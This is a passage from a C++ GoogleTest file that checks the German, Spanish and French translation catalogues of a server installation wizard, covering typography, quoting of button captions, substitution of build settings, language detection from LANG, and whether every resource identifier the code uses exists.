        const std::string& tr = found->MsgStr;
        EXPECT_EQ(en.front() == ' ', tr.front() == ' ') << full;
        EXPECT_EQ(en.back() == ' ', tr.back() == ' ') << full;
        EXPECT_EQ(std::count(en.begin(), en.end(), '\n'), std::count(tr.begin(), tr.end(), '\n')) << full;
        EXPECT_EQ(en.find("[]") != std::string::npos, tr.find("[]") != std::string::npos) << full;
        EXPECT_EQ(en.find("default.menu") != std::string::npos, tr.find("default.menu") != std::string::npos);
        // Straight quotes are English only; the others use their own marks.
        if (lang != "en") {
          EXPECT_EQ(tr.find('"'), std::string::npos) << full << ": " << tr;
        }
      }
    }
  }
}

// Each language's typography, in the texts its translators own (the English
// ones are the program's defaults): an ellipsis is one character, also where
// the English text has three dots; French apostrophes are typographic; the
// product name keeps its lower case.
TEST(ShippedTranslations, TypographyOfEachLanguage) {
  struct TRule {
    std::string Lang;
    bool TypographicApostrophes;
  };
  const std::regex productName("tevro", std::regex::icase);
  for (const TRule& rule : {TRule{"de", false}, TRule{"es", false}, TRule{"fr", true}}) {
    int ellipses = 0;
    for (const auto& [catalogueName, base] : CatalogueFiles) {
      const std::string name = std::string(base) + "." + rule.Lang + ".po";
      const std::string path =
          fs::exists(ShippedCommonLocale + name) ? ShippedCommonLocale + name : ShippedLocale + name;
      SCOPED_TRACE(path);
      TPoFile file;
      ASSERT_TRUE(ReadPoFile(path, file)) << DescribePoError(file);
      for (const TPoEntry& entry : file.Entries) {
        if (entry.MsgId.empty()) continue;  // the header
        const std::string& text = entry.MsgStr;
        const std::string where = (entry.References.empty() ? entry.MsgId : entry.References.front()) + ": " + text;
        EXPECT_EQ(text.find("..."), std::string::npos) << where;
        if (entry.MsgId.find("...") != std::string::npos || entry.MsgId.find("\u2026") != std::string::npos) {
          EXPECT_NE(text.find("\u2026"), std::string::npos) << where;
          ++ellipses;
        }
        if (rule.TypographicApostrophes) {
          EXPECT_EQ(text.find('\''), std::string::npos) << where;
        }
        for (auto it = std::sregex_iterator(text.begin(), text.end(), productName); it != std::sregex_iterator(); ++it)
          EXPECT_EQ(it->str(), "tevro") << where;
      }
    }
    EXPECT_EQ(ellipses, 3) << rule.Lang;  // waiting for the start, saving the answers, saving the report
  }
}

TEST(ShippedTranslations, TextsBuiltFromSettingsCarryTheDefaultSettings) {
  // The files hold the texts of the default settings; another build still matches them by identifier.
  if (ExampleProxy != ShippedExampleProxy || ManualUrlFirstLine != ShippedManualUrlFirstLine ||
      ManualUrlSecondLine != ShippedManualUrlSecondLine)
    GTEST_SKIP() << "built with other settings";
  const std::vector<std::pair<std::string, std::string>> texts = {
      {"tevro_corvane_GuiResourceStrings", "rsproxy"}, {"tevro_corvane_CommonResourceStrings", "rsinvalidfqdnwarning"}};
  for (const auto& [catalogue, identifier] : texts) {
    TPoFile file;
    ASSERT_TRUE(ReadPoFile(ShippedLocale + catalogue + ".en.po", file));
    const std::string full = FullIdentifier(catalogue, identifier);
    bool found = false;
    for (const auto& e : file.Entries)
      if (e.References == std::vector<std::string>{full}) {
        found = true;
        EXPECT_EQ(e.MsgId, Default(catalogue, identifier));
      }
    EXPECT_TRUE(found) << full;
  }
  const std::string warning = Default(CommonCatalogue, "rsinvalidfqdnwarning");
  EXPECT_EQ(std::count(warning.begin(), warning.end(), '\n'), 4) << "five lines";
}

TEST(ShippedTranslations, TranslatedTextsShowThisBuildsSettings) {
  // A build with its own proxy sample and manual address shows them in every language.
  const std::vector<TSettingReplacement> other = {{ShippedExampleProxy, "http://cache.intra.example:3128"},
                                                  {ShippedManualUrlFirstLine, "https://manual.intra.example/"},
                                                  {ShippedManualUrlSecondLine, "prepare.html"}};
  for (const char* language : {"de", "es", "fr"}) {
    for (const auto& [catalogue, identifier] : std::vector<std::pair<std::string, std::string>>{
             {"tevro_corvane_GuiResourceStrings", "rsproxy"},
             {"tevro_corvane_CommonResourceStrings", "rsinvalidfqdnwarning"}}) {
      TPoFile file;
      ASSERT_TRUE(ReadPoFile(ShippedLocale + catalogue + "." + language + ".po", file));
      const std::string full = FullIdentifier(catalogue, identifier);
      for (const auto& e : file.Entries) {
        if (e.References != std::vector<std::string>{full}) continue;
        const std::string shown = ReplaceShippedSettings(e.MsgStr, other);
        EXPECT_EQ(shown.find("example.org"), std::string::npos) << language << " " << identifier << ": " << shown;
        const std::string expected = identifier == "rsproxy" ? "(http://cache.intra.example:3128)"
                                                             : "\nhttps://manual.intra.example/\nprepare.html\n";
        EXPECT_NE(shown.find(expected), std::string::npos) << language << " " << identifier << ": " << shown;
      }
    }
  }
}

TEST_F(TranslationTest, EachLanguageLoadsAndEnglishComesBack) {
  struct Row {
    const char* lang;
    std::string_view catalogue;
    const char* identifier;
    std::string text;
  };
  const std::vector<Row> rows = {
      {"de", WelcomeCatalogue, "rsnext", " Weiter "},
      {"es", WelcomeCatalogue, "rsnext", " Siguiente "},
      {"fr", WelcomeCatalogue, "rsnext", " Suivant "},
      {"de", CommonCatalogue, "rsback", " Zurück "},
      {"es", GuiCatalogue, "rsfinish", " Finalizar "},
      {"fr", PasswordFormCatalogue, "rsfinish", " Terminer "},
      {"de", WelcomeCatalogue, "rswelcome", "Willkommen zur Installation von [] auf diesem Computer!"},
      {"de", PasswordFormCatalogue, "rswrongpassword",
       "Authentifizierung fehlgeschlagen.\nBitte überprüfen Sie Ihr Passwort!"},
      {"de", GuiCatalogue, "rsstartinstallation",
       "Klicken Sie abschließend auf „Fertigstellen“, um die Installation von tevro-server zu starten."},
      {"es", GuiCatalogue, "rscorrect",
       "Si es correcto, haga clic en \u201cSiguiente\u201d para continuar. Si no lo es, corrija la distribución y "
       "continúe con \u201cSiguiente\u201d."},
      {"fr", GuiCatalogue, "rsstartinstallation",
       "Enfin, cliquez sur «\u00a0Terminer\u00a0» pour installer tevro-server."},
      {"es", ExecuterCatalogue, "rsinstallationof", "¡Instalación de "},
      {"de", ExecuterCatalogue, "rsdownloadlatest", "Herunterladen des neuesten "},
      {"fr", ExecuterCatalogue, "rsdownloadlatest", "Téléchargement du dernier "},
      {"es", CommonCatalogue, "rsucsoverview", "Contraseña del administrador del controlador UCS: "},
      {"fr", CommonCatalogue, "rsucsoverview", "Mot de passe de l\u2019administrateur du contrôleur UCS\u00a0: "},
      // German "Other:" agrees with its noun.
      {"de", GuiCatalogue, "rsproxyother", "Anderer:"},
      {"de", GuiCatalogue, "rsnameserverother", "Anderer:"},
      {"de", GuiCatalogue, "rsrepoother", "Anderes:"},
      {"de", GuiCatalogue, "rsgatewayother", "Anderes:"},
      {"de", GuiCatalogue, "rsnetmaskother", "Andere:"},
      {"fr", CommonCatalogue, "rsinfodhcp",
       "Sélectionnez «\u00a0Non\u00a0» si vous disposez déjà d\u2019un serveur DHCP.\nSélectionnez «\u00a0Oui\u00a0» "
       "si vous souhaitez installer le serveur DHCP sur le tevro-server."},
      {"es", CommonCatalogue, "rsgrafanarepo", "Repositorio (base) para la instalación de Grafana: "},
      {"fr", CommonCatalogue, "rsipnumberoverview", "Adresse IP\u00a0: "},
      {"de", ExecuterCatalogue, "rsfailed", "fehlgeschlagen"},
      {"es", ExecuterCatalogue, "rswait", "Espere a que comience la instalación\u2026 "},
      {"fr", GuiCatalogue, "rsnetmaskother", "Autre\u00a0:"},
  };
  language_->CommonLocaleDir = ShippedCommonLocale;
  language_->LocaleDir = ShippedLocale;
  const auto loadAll = [this](const std::string& lang) {
    for (const auto& [catalogue, base] : CatalogueFiles)
      language_->LoadCatalogue(std::string(catalogue), std::string(base) + "." + lang + ".po");
  };
  for (const auto& row : rows) {
    loadAll(row.lang);
    EXPECT_EQ(Text(row.catalogue, row.identifier), row.text) << row.lang << " " << row.identifier;
  }
  loadAll("de");
  ASSERT_EQ(Text(CommonCatalogue, "rsyes"), "Ja");
  loadAll("en");
  for (const auto& catalogue : ResourceCatalogues())
    for (const auto& s : catalogue.Strings) {
      if (s.Identifier == "rsinvalidfqdnwarning" || s.Identifier == "rsproxy") continue;
      EXPECT_EQ(s.CurrentText, s.DefaultText) << catalogue.Name << "." << s.Identifier;
    }
  EXPECT_TRUE(LogLines("[3]").empty());
  EXPECT_TRUE(LogLines("[4]").empty());
}

// The buttons carry the same caption in every catalogue, and a text that
// quotes a button or an answer quotes its translated caption.
TEST_F(TranslationTest, ButtonCaptionsAgreeAndQuotedCaptionsFollowThem) {
  language_->CommonLocaleDir = ShippedCommonLocale;
  language_->LocaleDir = ShippedLocale;
  const auto trimmed = [](std::string text) {
    text.erase(0, text.find_first_not_of(' '));
    text.erase(text.find_last_not_of(' ') + 1);
    return text;
  };
  // Each language quotes in its own way.
  const std::map<std::string, std::pair<std::string, std::string>> quoteMarks = {
      {"de", {"\u201e", "\u201c"}},
      {"en", {"\"", "\""}},
      {"es", {"\u201c", "\u201d"}},
      {"fr", {"\u00ab\u00a0", "\u00a0\u00bb"}}};
  for (const std::string lang : {"de", "en", "es", "fr"}) {
    SCOPED_TRACE(lang);
    const auto quotes = [&](const std::string& text, const std::string& caption) {
      const auto& [open, close] = quoteMarks.at(lang);
      return text.find(open + caption + close) != std::string::npos;
    };
    for (const auto& [catalogue, base] : CatalogueFiles)
      language_->LoadCatalogue(std::string(catalogue), std::string(base) + "." + lang + ".po");
    const std::vector<std::pair<std::pair<std::string_view, const char*>, std::pair<std::string_view, const char*>>>
        same = {{{WelcomeCatalogue, "rsnext"}, {CommonCatalogue, "rsnext"}},
                {{CommonCatalogue, "rsback"}, {PasswordFormCatalogue, "rsback"}},
                {{GuiCatalogue, "rsfinish"}, {PasswordFormCatalogue, "rsfinish"}}};
    for (const auto& [a, b] : same) EXPECT_EQ(Text(a.first, a.second), Text(b.first, b.second)) << a.second;

    const std::string next = trimmed(Text(CommonCatalogue, "rsnext"));
    const std::string finish = trimmed(Text(GuiCatalogue, "rsfinish"));
    const std::vector<std::tuple<std::string_view, const char*, std::string>> quoting = {
        {GuiCatalogue, "rscorrect", next},
        {GuiCatalogue, "rsstartinstallation", finish},
        {CommonCatalogue, "rsinfodhcp", Text(CommonCatalogue, "rsno")},
        {CommonCatalogue, "rsinfodhcp", Text(CommonCatalogue, "rsyes")}};
    for (const auto& [catalogue, identifier, caption] : quoting)
      EXPECT_TRUE(quotes(Text(catalogue, identifier), caption))
          << identifier << " does not quote " << caption << ": " << Text(catalogue, identifier);
  }
  EXPECT_TRUE(LogLines("[3]").empty());
  EXPECT_TRUE(LogLines("[4]").empty());
}

// ---------------------------------------------------------------------------
// Registry and start language

TEST(ResourceStrings, CataloguesHoldTheirStrings) {
  const std::vector<std::pair<std::string_view, size_t>> sizes = {{WelcomeCatalogue, 4},
                                                                  {CommonCatalogue, 57},
                                                                  {GuiCatalogue, 60},
                                                                  {PasswordFormCatalogue, 10},
                                                                  {ExecuterCatalogue, 94}};
  for (const auto& [name, size] : sizes) {
    const TResourceCatalogue* catalogue = FindCatalogue(name);
    ASSERT_NE(catalogue, nullptr) << name;
    EXPECT_EQ(catalogue->Strings.size(), size) << name;
  }
  EXPECT_EQ(FindCatalogue("TEVRO_CORVANE_COMMONRESOURCESTRINGS"), FindCatalogue(CommonCatalogue));
  EXPECT_EQ(FindCatalogue("nothing"), nullptr);
  EXPECT_EQ(FullIdentifier(CommonCatalogue, "rsyes"), "tevro_corvane_commonresourcestrings.rsyes");
}

// The wizard's catalogues come from its start-up's registration (this
// program's main made it); another registration adds nothing and keeps the
// current texts. Every catalogue has its translation file in the table.
TEST(ResourceStrings, RegistrationOnceAndATranslationFileForEach) {
  ASSERT_EQ(ResourceCatalogues().size(), 5u);
  FindCatalogue(CommonCatalogue)->Strings[0].CurrentText = "Ja";
  RegisterWizardCatalogues();
  EXPECT_EQ(ResourceCatalogues().size(), 5u);
  EXPECT_EQ(ResourceText(CommonCatalogue, "rsyes"), "Ja");
  ResetResourceStrings();
  for (const auto& catalogue : ResourceCatalogues()) {
    const bool listed = std::any_of(std::begin(CatalogueFiles), std::end(CatalogueFiles),
                                    [&](const TCatalogueFile& file) { return file.Catalogue == catalogue.Name; });
    EXPECT_TRUE(listed) << catalogue.Name << " has no translation file";
  }
  TLanguageObject language("/nonexistent/", "/nonexistent/");
  language.LanguageCode = "fr";
  EXPECT_EQ(language.TranslationFileName(PasswordFormCatalogue), "PasswordForm.fr.po");
}

TEST(LanguageCode, FromLang) {
  const char* saved = std::getenv("LANG");
  const std::string savedValue = saved == nullptr ? "" : saved;
  const std::vector<std::pair<const char*, const char*>> cases = {
      {"de_DE.UTF-8", "de"}, {"fr_FR.UTF-8", "fr"}, {"es", "es"}, {"en_GB", "en"}, {"C", "en"},
      {"pt_BR.UTF-8", "en"}, {"DE_de", "en"},       {"d", "en"},  {"", "en"},      {nullptr, "en"},
  };
  for (const auto& [lang, code] : cases) {
    if (lang == nullptr)
      unsetenv("LANG");
    else
      setenv("LANG", lang, 1);
    EXPECT_EQ(LanguageCodeFromEnvironment(), code) << (lang == nullptr ? "unset" : lang);
  }
  if (saved == nullptr)
    unsetenv("LANG");
  else
    setenv("LANG", savedValue.c_str(), 1);
}

// Every identifier the program's code names exists: an unknown one would
// show an empty text (the assertion in ResourceText is only for builds that
// keep assertions). Where the code names the catalogue too (directly, or
// through a module's own Text, Common or Gui helper), it must be that one.
TEST(ResourceIdentifiers, EveryIdentifierTheCodeUsesExists) {
  const std::map<std::string, std::string_view> constants = {{"WelcomeCatalogue", WelcomeCatalogue},
                                                             {"CommonCatalogue", CommonCatalogue},
                                                             {"GuiCatalogue", GuiCatalogue},
                                                             {"PasswordFormCatalogue", PasswordFormCatalogue},
                                                             {"ExecuterCatalogue", ExecuterCatalogue}};
  const auto exists = [](std::string_view catalogue, const std::string& identifier) {
    const TResourceCatalogue* found = FindCatalogue(catalogue);
    if (found == nullptr) return false;
    for (const auto& entry : found->Strings)
      if (entry.Identifier == identifier) return true;
    return false;
  };
  const std::regex literal("\"(rs[a-z0-9_]+)\"");
  const std::regex named("(?:ResourceText|Text)\\((\\w+Catalogue),\\s*\"(rs[a-z0-9_]+)\"");
  const std::regex shorthand("\\b(Common|Gui)\\(\"(rs[a-z0-9_]+)\"");
  const std::regex moduleText("(?:^|[^\\w.>])Text\\(\"(rs[a-z0-9_]+)\"");
  const std::regex moduleCatalogue("ResourceText\\((\\w+Catalogue), identifier\\)");
  size_t uses = 0, placed = 0;
  for (const char* area : {"/common", "/wizard"}) {
    for (const auto& entry : fs::recursive_directory_iterator(SourceDir + area)) {
      const std::string path = entry.path().string();
      const std::string name = entry.path().filename().string();
      if (!entry.is_regular_file() || (entry.path().extension() != ".cpp" && entry.path().extension() != ".h"))
        continue;
      if (name.find("ResourceStrings.cpp") != std::string::npos) continue;  // the tables themselves
      const std::string text = ReadFile(path);
      for (auto it = std::sregex_iterator(text.begin(), text.end(), literal); it != std::sregex_iterator(); ++it) {
        ++uses;
        bool anywhere = false;
        for (const auto& [constant, catalogue] : constants) anywhere = anywhere || exists(catalogue, (*it)[1]);
        EXPECT_TRUE(anywhere) << name << ": " << (*it)[1] << " is in no catalogue";
      }
      const auto check = [&](const std::string& constant, const std::string& identifier) {
        ++placed;
        ASSERT_EQ(constants.count(constant), 1u) << name << ": unknown catalogue constant " << constant;
        EXPECT_TRUE(exists(constants.at(constant), identifier))
            << name << ": " << identifier << " is not in " << constants.at(constant);
      };
      for (auto it = std::sregex_iterator(text.begin(), text.end(), named); it != std::sregex_iterator(); ++it)
        check((*it)[1], (*it)[2]);
      for (auto it = std::sregex_iterator(text.begin(), text.end(), shorthand); it != std::sregex_iterator(); ++it)
        check(std::string((*it)[1]) + "Catalogue", (*it)[2]);
      std::smatch own;
      if (std::regex_search(text, own, moduleCatalogue)) {
        const std::string constant = own[1];
        for (auto it = std::sregex_iterator(text.begin(), text.end(), moduleText); it != std::sregex_iterator(); ++it)
          check(constant, (*it)[1]);
      }
    }
  }
  // The scan found the code's texts (not a pattern that matches nothing).
  EXPECT_GT(uses, 100u);
  EXPECT_GT(placed, 80u);
}

}  // namespace
